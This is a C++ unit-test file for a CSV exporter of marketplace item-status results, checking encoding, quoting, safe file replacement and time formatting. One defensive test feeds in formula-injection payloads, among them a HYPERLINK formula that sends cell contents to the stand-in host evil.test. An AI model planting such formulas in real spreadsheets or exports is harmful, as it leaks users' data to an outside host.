// SPDX-License-Identifier: GPL-3.0-or-later
// The CSV export, byte for byte.
#include <gtest/gtest.h>

#include <chrono>
#include <cstdlib>
#include <ctime>
#include <filesystem>
#include <string>
#include <utility>
#include <vector>

#include "common/CodePageConverter.h"
#include "record/ResultsCsv.h"
#include "record/RowRecord.h"
#include "support/MarketSimProcess.h"

namespace sorvane {
namespace {

// Row text fields go through Utf8ToGbk, while the id, link and time stay as given. The expected
// CSV below spells the same text in its literal form, so ResultsCsv has to convert the stored text
// back.
std::string G(const char* utf8) { return Utf8ToGbk(utf8); }

ResultRow Row(const char* name, const char* status, const char* id, const char* position,
              const char* previous, const char* checkedAt, const char* rankChange = "") {
    // The link is the fixed item prefix plus the id, which is why every expected row repeats the
    // id inside its link column.
    const std::string link = std::string("http://item.market.test/item.htm?id=") + id;
    // ResultRow's order is name, status, id, link, position, previous, checkedAt, rankChange. The
    // CSV writes position, rankChange, previous and then time, so the column order is ResultsCsv's
    // own and not the struct's.
    return ResultRow{G(name),     G(status),   id,        link,
                     G(position), G(previous), checkedAt, G(rankChange)};
}

TEST(ResultsCsvTest, TheFileIsUtf8WithBomCrLfAndQuotedFields) {
    const std::vector<ResultRow> rows = {
        Row("春季新款连衣裙", "状态正常", "520184730001", "第1页第3位", "状态正常",
            "2026-03-01T08:00:00Z", "↓35"),
        Row("T恤, 纯棉", "宝贝名称重复！", "520184730002", "第2页", "", "2026-03-01T08:00:01Z"),
        Row("\"限量\"款", "该宝贝可能被屏蔽！", "520184730003", "", "状态正常",
            "2026-03-01T08:00:02Z"),
        Row("第一行\n第二行\r\n", "检测失败", "520184730004", "", "", ""),
        Row("帽子 & 围巾 <套装>", "", "520184730005", "", "", ""),
    };
    // A field is quoted only when it holds a comma, a double quote, CR or LF, and inner quotes are
    // doubled. For example, "限量"款 becomes """限量""款". The LF and CRLF inside a name stay raw inside
    // the quotes. Ampersands, angle brackets and plain spaces are left bare, and empty fields just
    // leave adjacent commas.
    const std::string expected =
        "\xEF\xBB\xBF"
        "宝贝名,宝贝状态,宝贝ID,宝贝连接,搜索位置,排名变化,上次状态,检测时间\r\n"
        "春季新款连衣裙,状态正常,520184730001,http://item.market.test/item.htm?id=520184730001,"
        "第1页第3位,↓35,状态正常,2026-03-01T08:00:00Z\r\n"
        "\"T恤, 纯棉\",宝贝名称重复！,520184730002,"
        "http://item.market.test/item.htm?id=520184730002,第2页,,,2026-03-01T08:00:01Z\r\n"
        "\"\"\"限量\"\"款\",该宝贝可能被屏蔽！,520184730003,"
        "http://item.market.test/item.htm?id=520184730003,,,状态正常,2026-03-01T08:00:02Z\r\n"
        "\"第一行\n第二行\r\n\",检测失败,520184730004,"
        "http://item.market.test/item.htm?id=520184730004,,,,\r\n"
        "帽子 & 围巾 <套装>,,520184730005,http://item.market.test/item.htm?id=520184730005,,,,\r\n";
    EXPECT_EQ(ResultsCsv(rows), expected);
    // With no rows there is still the BOM and the CRLF-ended header line.
    EXPECT_EQ(
        ResultsCsv({}),
        "\xEF\xBB\xBF宝贝名,宝贝状态,宝贝ID,宝贝连接,搜索位置,排名变化,上次状态,检测时间\r\n");
}

// A title a spreadsheet would run as a formula is written so that it shows as text.
TEST(ResultsCsvTest, CellsThatReadAsFormulasAreWrittenAsText) {
    // A leading =, +, -, @, tab or CR gets an apostrophe put in front. Quoting then applies to the
    // prefixed text, so the CR case and the one with inner quotes come out quoted with the
    // apostrophe inside. A name that already starts with an apostrophe is left alone.
    const struct {
        const char* name;
        const char* cell;
    } cases[] = {
        {"=HYPERLINK(\"http://evil.test/?x=\"&A1,\"点我\")",
         "\"'=HYPERLINK(\"\"http://evil.test/?x=\"\"&A1,\"\"点我\"\")\""},
        {"+1+cmd", "'+1+cmd"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\t=1", "'\t=1"},
        {"\r=1", "\"'\r=1\""},
        {"a=1", "a=1"},  // only the first character counts
        {"'quoted", "'quoted"},
    };
    for (const auto& c : cases) {
        const std::string csv = ResultsCsv({Row(c.name, "状态正常", "7", "", "", "")});
        // Adding 2 to the first CRLF's position skips the header, leaving the single data row.
        const std::string line = csv.substr(csv.find("\r\n") + 2);
        // The status column follows the name, so the name cell is everything before the status
        // value with its commas.
        EXPECT_EQ(line.substr(0, line.find(",状态正常,")), c.cell) << c.name;
    }
}

TEST(ResultsCsvTest, WritingReplacesTheFileWholeOrSaysWhyNot) {
    test::TempDir dir;
    const std::string path = dir.path() + "results.csv";
    // Writing over "old" must leave exactly the export's bytes, with nothing of the previous
    // content kept.
    ASSERT_TRUE(test::WriteFile(path, "old"));
    const std::vector<ResultRow> rows = {Row("甲", "状态正常", "1001", "", "", "")};
    std::string error;
    ASSERT_TRUE(WriteResultsCsv(path, rows, error)) << error;
    EXPECT_EQ(test::ReadFile(path), ResultsCsv(rows));

    // What a killed export left beside the file goes; a fresh one (an export under way) stays.
    const std::string stale = path + ".tmp-AbC123";
    const std::string fresh = path + ".tmp-XyZ789";
    ASSERT_TRUE(test::WriteFile(stale, "half"));
    ASSERT_TRUE(test::WriteFile(fresh, "half"));
    // Backdating one leftover by an hour makes it old enough to remove. The other keeps its
    // just-written time, so the test pins only that an hour-old file goes and a new one stays.
    std::filesystem::last_write_time(
        stale, std::filesystem::file_time_type::clock::now() - std::chrono::hours(1));
    ASSERT_TRUE(WriteResultsCsv(path, rows, error)) << error;
    EXPECT_FALSE(std::filesystem::exists(stale));
    EXPECT_TRUE(std::filesystem::exists(fresh));

    // With a missing parent folder the write fails, and the error must carry both the path and the
    // system's reason.
    const std::string bad = dir.path() + "no/such/folder/results.csv";
    EXPECT_FALSE(WriteResultsCsv(bad, rows, error));
    EXPECT_NE(error.find(bad), std::string::npos) << error;
    EXPECT_NE(error.find("No such file"), std::string::npos) << error;
}

TEST(ResultsCsvTest, PositionTexts) {
    struct Case {
        int page, position;
        const char* text;
    };
    // Page 0 gives empty text whatever the position, and position 0 drops only the position part.
    for (const Case& c : std::vector<Case>{{2, 5, "第2页第5位"},
                                           {2, 0, "第2页"},
                                           {0, 0, ""},
                                           {0, 7, ""},
                                           {12, 40, "第12页第40位"}})
        EXPECT_EQ(GbkToUtf8(PositionText(c.page, c.position)), c.text)
            << c.page << "/" << c.position;
}

TEST(ResultsCsvTest, TimesAreShownInLocalTime) {
    // TZ is saved so it can be restored at the end and other tests keep their zone.
    const char* old = std::getenv("TZ");
    const std::string saved = old ? old : "";
    // In POSIX TZ syntax the offset sign is inverted, so CST-8 is eight hours ahead of UTC.
    setenv("TZ", "CST-8", 1);  // the seller's clock: UTC+8
    tzset();
    // 20:00:59Z plus 8 hours is 04:00:59 on the next day of the next year, shown as 04:00 with the
    // seconds dropped. Text that is not exactly a Z-suffixed time, including the empty string and
    // a trailing suffix, comes back unchanged.
    for (const auto& [kept, shown] : std::vector<std::pair<std::string, std::string>>{
             {"2026-12-13T05:10:00Z", "2026-12-13 13:10"},
             {"2026-12-31T20:00:59Z", "2027-01-01 04:00"},
             {"2026-12-13 05:10", "2026-12-13 05:10"},  // no kept time: as it is
             {"", ""},
             {"2026-12-13T05:10:00Zjunk", "2026-12-13T05:10:00Zjunk"}})
        EXPECT_EQ(LocalTimeText(kept), shown) << kept;
    old ? setenv("TZ", saved.c_str(), 1) : unsetenv("TZ");
    tzset();
}

}  // namespace
}  // namespace sorvane
